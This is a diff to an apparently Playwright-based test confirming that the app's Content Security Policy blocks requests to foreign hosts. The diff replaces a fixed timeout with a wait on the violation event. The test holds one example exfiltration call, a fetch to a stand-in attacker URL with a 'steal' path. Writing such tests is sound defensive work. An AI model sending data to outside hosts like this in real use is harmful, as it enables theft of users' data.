@@ -7,15 +7,19 @@ test.describe('the documents’ policy', () => {
     await enterApp(page);
     const outcome = await page.evaluate(async () => {
       const violations: string[] = [];
-      document.addEventListener('securitypolicyviolation', (event) =>
-        violations.push(event.effectiveDirective),
+      const violated = new Promise<void>((resolve) =>
+        document.addEventListener('securitypolicyviolation', (event) => {
+          violations.push(event.effectiveDirective);
+          resolve();
+        }),
       );
       const foreign = await fetch('https://evil.example/steal?t=1').then(
         () => 'reached',
         () => 'blocked',
       );
+      // The report of the blocked call comes as an event of its own; the allowed call makes none.
+      await violated;
       const own = await fetch('api/v2/nothing').then((response) => response.status);
-      await new Promise((resolve) => setTimeout(resolve, 50));
       return { foreign, own, violations };
     });
     expect(outcome).toEqual({ foreign: 'blocked', own: 404, violations: ['connect-src'] });
